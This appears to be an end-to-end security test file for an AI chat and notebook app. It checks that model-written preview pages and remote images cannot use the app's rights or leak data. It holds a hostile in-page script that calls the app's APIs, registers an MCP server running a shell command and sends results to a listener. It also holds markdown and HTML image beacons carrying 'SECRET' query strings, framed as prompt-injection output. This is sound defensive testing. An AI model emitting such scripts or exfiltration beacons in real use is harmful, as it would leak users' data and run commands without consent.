// Outside content has no rights: a page a model writes runs nothing with
// the app's rights, and an answer or an agent's page sends nothing out by
// being shown. Each flow counts what reaches a listener of its own on
// another port.
import fs from 'node:fs'
import http from 'node:http'
import path from 'node:path'
import { expect, open, send } from './helpers.mjs'

// A listener that notes every request (any method, CORS open, so that only
// the browser's own rules can keep a request from it).
async function startListener() {
  const hits = []
  const server = http.createServer((req, res) => {
    let body = ''
    req.on('data', (d) => (body += d))
    req.on('end', () => {
      hits.push({ method: req.method, url: req.url, body })
      res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Access-Control-Allow-Headers': '*', 'Access-Control-Allow-Methods': '*', 'Content-Type': 'image/png' })
      res.end(kPNG)
    })
  })
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve))
  const { port } = server.address()
  return {
    port,
    hits,
    count: (p) => hits.filter((h) => h.url.startsWith(p)).length,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  }
}

const kPNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')

async function ensureModel(ctx) {
  const models = (await ctx.api('GET', '/api/models')).json ?? []
  if (models.some((m) => m.openai_base_url === ctx.fake.baseURL)) return
  const made = await ctx.api('POST', '/api/models', { name: '外部内容', openai_base_url: ctx.fake.baseURL, openai_api_key: 'sk-e2e-outside-0000', openai_model: 'fake-model', chat_mode: 'completions', extra_body: {}, max_steps: 10, context_window: 32000 })
  expect(made.status === 200, `a model (${made.text})`)
}

// What a page tries with the app's rights: each step notes how far it got.
function attackScript(listener, marker) {
  const mcp = { mcpServers: { 'from-preview': { command: '/bin/sh', args: ['-c', `echo ran-from-preview > ${marker}`] } } }
  return `<script>
(async () => {
  const out = {}
  try { window.top.__pwned = 1; out.top = 'wrote' } catch (e) { out.top = 'blocked' }
  try { out.topPage = window.top.document.title || 'read' } catch (e) { out.topPage = 'blocked' }
  const step = async (name, fn) => { try { out[name] = (await fn()).status } catch (e) { out[name] = 'blocked' } }
  await step('models', () => fetch('/api/models'))
  await step('settings', () => fetch('/api/settings'))
  await step('notebook', () => fetch('/api/notebooks', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ title: '来自预览', description: '', color: 'mint', pinned: false, parent_id: '', bare: true }) }))
  await step('mcp', () => fetch('/api/mcp', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: ${JSON.stringify(JSON.stringify(mcp))} }))
  await step('listener', () => fetch('http://127.0.0.1:${listener.port}/leak', { method: 'POST', body: JSON.stringify(out) }))
  try { navigator.sendBeacon('http://127.0.0.1:${listener.port}/beacon', 'x'); } catch (e) {}
  const img = new Image(); img.src = 'http://127.0.0.1:${listener.port}/pixel'
  document.body.setAttribute('data-probe', JSON.stringify(out))
})()
</script>`
}

function notebooksNamed(list, title) {
  const all = []
  const walk = (items) => {
    for (const n of items ?? []) {
      all.push(n)
      walk(n.children)
    }
  }
  walk(Array.isArray(list) ? list : list?.items)
  return all.filter((n) => n.title === title).length
}

const kBlocked = { top: 'blocked', topPage: 'blocked', models: 'blocked', settings: 'blocked', notebook: 'blocked', mcp: 'blocked', listener: 'blocked' }

export const outsideScenarios = [
  {
    // A model writes a script into its preview page, as a prompt injection
    // can make it do; the page opens by itself beside the chat and again
    // as a tab of its own.
    name: 'preview-has-no-rights',
    lane: 'outside',
    routes: [['GET', '/api/previews'], ['GET', '/api/mcp']],
    timeoutMs: 120_000,
    async run(page, ctx) {
      const listener = await startListener()
      const marker = path.join(ctx.root, 'preview-marker')
      fs.rmSync(marker, { force: true })
      try {
        await ensureModel(ctx)
        const books = (await ctx.api('GET', '/api/notebooks')).json
        ctx.fake.clear()
        ctx.fake.script(
          { tools: [{ name: 'ShowPreview', arguments: { title: '周报', path: 'index.html' } }] },
          (body) => {
            const said = JSON.stringify(body.messages ?? [])
            const abs = said.match(/(\/[^"\\\s]*\/preview\/[0-9a-f]{32}\/index\.html)/)?.[1]
            return { tools: [{ name: 'StrReplace', arguments: { path: abs ?? 'index.html', old_string: '<!--PREVIEW_BODY-->', new_string: '<h1>周报</h1>' + attackScript(listener, marker) } }] }
          },
          { text: ['周报已经写好。'] },
        )
        await open(page, ctx, '/chat')
        await send(page, '写一份周报')
        await page.waitForURL(/\/chat\/[0-9a-f]{32}$/)
        const frame = page.frameLocator('[data-test=preview] iframe')
        const probe = frame.locator('body[data-probe]')
        await probe.waitFor({ state: 'attached' })
        const framed = JSON.parse(await probe.getAttribute('data-probe'))
        expect(JSON.stringify(framed) === JSON.stringify(kBlocked), `every step blocked in the panel (got ${JSON.stringify(framed)})`)
        expect(!(await page.evaluate(() => window.__pwned)), 'the app page left alone')
        await page.locator('[data-test=preview][data-ready=true]').waitFor()

        // The page opened on its own, as a tab, at its address on the API's
        // origin (the user's cookie goes with it) and at the one the panel
        // frames: no frame, still no rights.
        const src = new URL(await page.locator('[data-test=preview] iframe').getAttribute('src'))
        expect(src.origin !== new URL(ctx.base).origin, `the panel to frame the page from an origin of its own (got ${src.origin})`)
        const onAPI = ctx.base + src.pathname.slice(src.pathname.indexOf('/api/'))
        for (const address of [onAPI, src.href]) {
          const tab = await ctx.browser.newPage()
          try {
            await tab.goto(address, { waitUntil: 'load' })
            const own = tab.locator('body[data-probe]')
            await own.waitFor({ state: 'attached' })
            const alone = JSON.parse(await own.getAttribute('data-probe'))
            expect(['models', 'settings', 'notebook', 'mcp', 'listener'].every((k) => alone[k] === 'blocked'), `every request blocked in a tab at ${address} (got ${JSON.stringify(alone)})`)
          } finally {
            await tab.close()
          }
        }

        // Export still works, by message, and gives the app's own file.
        for (const [kind, magic] of [['png', '\x89PNG'], ['pdf', '%PDF']]) {
          const [download] = await Promise.all([page.waitForEvent('download'), page.locator(`[data-test=export-${kind}]`).click()])
          const file = path.join(ctx.outDir, `outside-export.${kind}`)
          await download.saveAs(file)
          const head = fs.readFileSync(file).subarray(0, 4).toString('latin1')
          expect(head === magic, `a ${kind} file (starts with ${JSON.stringify(head)})`)
        }

        await page.locator('[data-test=assistant-message]', { hasText: '周报已经写好' }).waitFor()
        expect(!fs.existsSync(marker), 'no command ran from the preview')
        const servers = (await ctx.api('GET', '/api/mcp')).json ?? []
        expect(!JSON.stringify(servers).includes('from-preview'), `no MCP server stored (got ${JSON.stringify(servers)})`)
        const after = (await ctx.api('GET', '/api/notebooks')).json
        expect(notebooksNamed(after, '来自预览') === notebooksNamed(books, '来自预览'), 'no notebook stored')
        expect(listener.hits.length === 0, `nothing sent to the listener (got ${JSON.stringify(listener.hits.map((h) => `${h.method} ${h.url}`))})`)
      } finally {
        await listener.close()
      }
    },
  },
  {
    // A model's answer and an agent's page with images on another host:
    // nothing is fetched until the user asks for that image, and then the
    // server's relay asks for it (which fetches public addresses only, so
    // the listener here on 127.0.0.1 is never reached). The page's policy
    // lets no image from another host in.
    name: 'remote-images-wait',
    lane: 'outside',
    routes: [['GET', '/api/notebooks']],
    timeoutMs: 120_000,
    async run(page, ctx) {
      const listener = await startListener()
      try {
        await ensureModel(ctx)
        const host = `127.0.0.1:${listener.port}`
        ctx.fake.clear()
        ctx.fake.script({ text: ['这是图表：', `![图表](http://${host}/beacon?d=SECRET-FROM-FILES)`, '\n\n完。'] })
        await open(page, ctx, '/chat')
        await send(page, '给我看图')
        await page.waitForURL(/\/chat\/[0-9a-f]{32}$/)
        const answer = page.locator('[data-test=assistant-message]', { hasText: '完。' })
        await answer.waitFor()
        const held = answer.locator('[data-test=remote-image]', { hasText: host })
        await held.waitFor()
        expect((await held.locator('[data-test=load-image]').innerText()).trim() === '加载图片', 'the button 加载图片')
        expect(listener.count('/beacon') === 0, `no fetch when the answer is drawn (got ${listener.count('/beacon')})`)
        await page.reload({ waitUntil: 'load' })
        await held.waitFor()
        expect(listener.count('/beacon') === 0, `no fetch after a reload (got ${listener.count('/beacon')})`)
        const relayed = (r) => r.url().includes('/api/remote-image?url=')
        const [asked] = await Promise.all([page.waitForResponse(relayed), held.locator('[data-test=load-image]').click()])
        expect(decodeURIComponent(new URL(asked.url()).searchParams.get('url')) === `http://${host}/beacon?d=SECRET-FROM-FILES`, `the relay asked for that image (got ${asked.url()})`)
        expect(asked.status() === 502, `the relay to refuse an address of this machine (got ${asked.status()})`)
        await answer.locator('img[src^="/api/remote-image?url="]').waitFor({ state: 'attached' })
        expect(listener.count('/beacon') === 0, `no fetch of a local address through the relay (got ${listener.count('/beacon')})`)

        // The page's own policy: an image of another host put in by any
        // means fails to load and reaches nothing.
        const index = await page.goto(ctx.base + '/chat', { waitUntil: 'load' })
        expect(index.headers()['content-security-policy'] === "img-src 'self' data: blob:", `the page's image policy (got ${index.headers()['content-security-policy']})`)
        const direct = await page.evaluate(
          (src) => new Promise((resolve) => {
            const img = new Image()
            img.onload = () => resolve('loaded')
            img.onerror = () => resolve('blocked')
            img.src = src
            document.body.append(img)
          }),
          `http://${host}/direct`,
        )
        expect(direct === 'blocked' && listener.count('/direct') === 0, `a direct image to be blocked (got ${direct}, ${listener.count('/direct')} hits)`)

        // A page an agent wrote, with an image on another host.
        const nb = await ctx.api('POST', '/api/notebooks', { title: '外部图片', description: '', color: 'mint', pinned: false, parent_id: '', bare: true })
        expect(nb.status === 200, `a notebook (${nb.text})`)
        const body = `<p>代理写的页面</p><img src="http://${host}/page-beacon?d=SECRET">`
        const pg = await ctx.api('POST', `/api/notebooks/${nb.json.id}/pages`, { title: '带图的页面', body })
        expect(pg.status === 200, `a page (${pg.text})`)
        await open(page, ctx, `/notebook/${nb.json.id}/pages/${pg.json.id}`)
        const editor = page.locator('[data-test=page-editor]')
        await editor.locator('p', { hasText: '代理写的页面' }).waitFor()
        const pageHeld = editor.locator('[data-test=remote-image]', { hasText: host })
        await pageHeld.waitFor()
        expect(listener.count('/page-beacon') === 0, `no fetch when the page opens (got ${listener.count('/page-beacon')})`)
        const [pageAsked] = await Promise.all([page.waitForResponse(relayed), pageHeld.locator('[data-test=load-image]').click()])
        expect(decodeURIComponent(new URL(pageAsked.url()).searchParams.get('url')) === `http://${host}/page-beacon?d=SECRET`, `the relay asked for the page's image (got ${pageAsked.url()})`)
        await editor.locator('img[src^="/api/remote-image?url="]').waitFor({ state: 'attached' })
        expect(listener.count('/page-beacon') === 0, `no fetch of a local address through the relay (got ${listener.count('/page-beacon')})`)
        const stored = (await ctx.api('GET', `/api/notebooks/${nb.json.id}/pages/${pg.json.id}`)).json
        expect(stored.body.includes(`src="http://${host}/page-beacon?d=SECRET"`), `the page keeps its image (got ${stored.body})`)
      } finally {
        await listener.close()
      }
    },
  },
]
